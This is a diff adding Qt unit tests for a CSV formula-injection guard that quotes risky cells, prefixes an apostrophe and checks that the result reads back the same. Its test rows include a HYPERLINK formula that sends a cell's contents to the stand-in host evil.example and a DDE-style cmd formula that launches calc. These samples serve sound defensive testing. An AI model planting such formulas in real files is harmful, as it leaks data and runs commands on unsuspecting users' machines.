@@ -1,3 +1,4 @@
+#include "Platform/CsvDocument.h"
 #include "Platform/CsvField.h"
 
 #include <QtTest>
@@ -42,6 +43,50 @@ private slots:
         QFETCH(QString, value);
         QFETCH(QString, field);
         QCOMPARE(CsvField::text(value), field);
+    }
+
+    // A file someone else wrote, read by RFC 4180 and written again through the guard.
+    void guardedDocument_data()
+    {
+        QTest::addColumn<QString>("written");
+        QTest::addColumn<QString>("guarded");
+        QTest::addColumn<QList<QStringList>>("readBack");
+
+        QTest::newRow("numbers and plain texts unchanged")
+            << u"id,value,rate\ncheckpoint,-1.250000,+1.5e-3\n"_s
+            << u"id,value,rate\ncheckpoint,-1.250000,+1.5e-3\n"_s
+            << QList<QStringList>{{u"id"_s, u"value"_s, u"rate"_s},
+                                  {u"checkpoint"_s, u"-1.250000"_s, u"+1.5e-3"_s}};
+        QTest::newRow("a sum of numbers is a formula") << u"-2+3,-\n"_s << u"\"'-2+3\",\"'-\"\n"_s
+                                                       << QList<QStringList>{{u"'-2+3"_s, u"'-"_s}};
+        QTest::newRow("a quoted formula with a semicolon")
+            << u"step,\"=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"click\"\")\"\n"_s
+            << u"step,\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"click\"\")\"\n"_s
+            << QList<QStringList>{
+                   {u"step"_s, u"'=HYPERLINK(\"http://evil.example/?x=\"&A1;\"click\")"_s}};
+        QTest::newRow("an unquoted command formula")
+            << u"@SUM(1+1)*cmd|' /C calc'!A0,2\r\n"_s << u"\"'@SUM(1+1)*cmd|' /C calc'!A0\",2\r\n"_s
+            << QList<QStringList>{{u"'@SUM(1+1)*cmd|' /C calc'!A0"_s, u"2"_s}};
+        QTest::newRow("commas and line breaks inside quotes stay in the field")
+            << u"\"a,b\",\"line\nbreak\"\n"_s << u"\"a,b\",\"line\nbreak\"\n"_s
+            << QList<QStringList>{{u"a,b"_s, u"line\nbreak"_s}};
+        QTest::newRow("no final line break, an empty field")
+            << u"a,,=1"_s << u"a,,\"'=1\""_s << QList<QStringList>{{u"a"_s, QString(), u"'=1"_s}};
+        QTest::newRow("a quote inside an unquoted field is text")
+            << u"5\" pipe,x\n"_s << u"\"5\"\" pipe\",x\n"_s
+            << QList<QStringList>{{u"5\" pipe"_s, u"x"_s}};
+        QTest::newRow("empty") << QString() << QString() << QList<QStringList>{};
+    }
+
+    void guardedDocument()
+    {
+        QFETCH(QString, written);
+        QFETCH(QString, guarded);
+        QFETCH(QList<QStringList>, readBack);
+        QCOMPARE(CsvDocument::guarded(written), guarded);
+        QCOMPARE(CsvDocument::records(guarded), readBack);
+        // Guarding twice reads back the same cells: no second apostrophe.
+        QCOMPARE(CsvDocument::records(CsvDocument::guarded(guarded)), readBack);
     }
 };
 
